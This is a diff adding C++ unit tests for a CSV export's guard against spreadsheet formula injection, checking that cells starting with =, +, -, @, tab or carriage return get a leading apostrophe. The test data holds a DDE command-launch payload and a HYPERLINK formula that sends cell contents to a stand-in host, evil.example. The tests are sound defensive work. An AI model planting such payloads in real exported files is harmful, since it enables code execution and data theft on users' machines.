@@ -159,4 +159,61 @@ INSTANTIATE_TEST_SUITE_P(
         QuoteCase{u"a\u2029b"_qs, u"\"a\u2029b\""_qs},
         QuoteCase{u"a\u00A0b'c"_qs, u"a\u00A0b'c"_qs}));
 
+// A cell that a spreadsheet would run as a formula goes out behind an
+// apostrophe, in whichever column it stands; quoting comes on top.
+TEST(Export, GuardsEveryCellThatLooksLikeAFormula)
+{
+    Event e;
+    SeatTable t;
+    t.name = u"=cmd|' /C calc'!A0"_qs;
+    e.tables = {t};
+    Guest g = guest(u"=HYPERLINK(\"http://evil.example/?\"&A1;\"Click\")"_qs);
+    g.tableID = t.id;
+    g.group = u"+44 20 7946 0000"_qs;
+    g.meal = u"-2+3"_qs;
+    g.note = u"@SUM(A1)"_qs;
+    g.side = u"\tindented"_qs;
+    g.dietary = u"\rlate"_qs;
+    g.contact = u"'=already guarded"_qs;
+    e.guests = {g};
+    EXPECT_EQ(lines(exportText(e)).at(1),
+              u"\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1;\"\"Click\"\")\",'+44 20 7946 0000,"
+              "'-2+3,'@SUM(A1),'=cmd|' /C calc'!A0,,,\"'\tindented\",\"'\rlate\",,''=already "
+              "guarded,"_qs);
+}
+
+struct GuardCase
+{
+    QString field;
+    QString written;
+};
+
+void PrintTo(const GuardCase& c, std::ostream* os)
+{
+    *os << c.field.toStdString();
+}
+
+class FormulaGuard : public ::testing::TestWithParam<GuardCase>
+{
+};
+
+TEST_P(FormulaGuard, PutsOneApostropheBeforeAFormulaAndNothingElse)
+{
+    EXPECT_EQ(formulaGuarded(GetParam().field), GetParam().written);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Cases, FormulaGuard,
+    ::testing::Values(GuardCase{u""_qs, u""_qs}, GuardCase{u"Ann"_qs, u"Ann"_qs},
+                      GuardCase{u"=1+1"_qs, u"'=1+1"_qs}, GuardCase{u"+1"_qs, u"'+1"_qs},
+                      GuardCase{u"-"_qs, u"'-"_qs}, GuardCase{u"@x"_qs, u"'@x"_qs},
+                      GuardCase{u"\tx"_qs, u"'\tx"_qs}, GuardCase{u"\rx"_qs, u"'\rx"_qs},
+                      GuardCase{u"\nx"_qs, u"'\nx"_qs},
+                      // Inside or after other text, or behind a space, nothing runs.
+                      GuardCase{u"a=b"_qs, u"a=b"_qs}, GuardCase{u" =b"_qs, u" =b"_qs},
+                      GuardCase{u"O'Brien"_qs, u"O'Brien"_qs}, GuardCase{u"'"_qs, u"'"_qs},
+                      GuardCase{u"'quoted'"_qs, u"'quoted'"_qs},
+                      // Already guarded: one more, which the import takes off again.
+                      GuardCase{u"'=x"_qs, u"''=x"_qs}, GuardCase{u"''-1"_qs, u"'''-1"_qs}));
+
 } // namespace
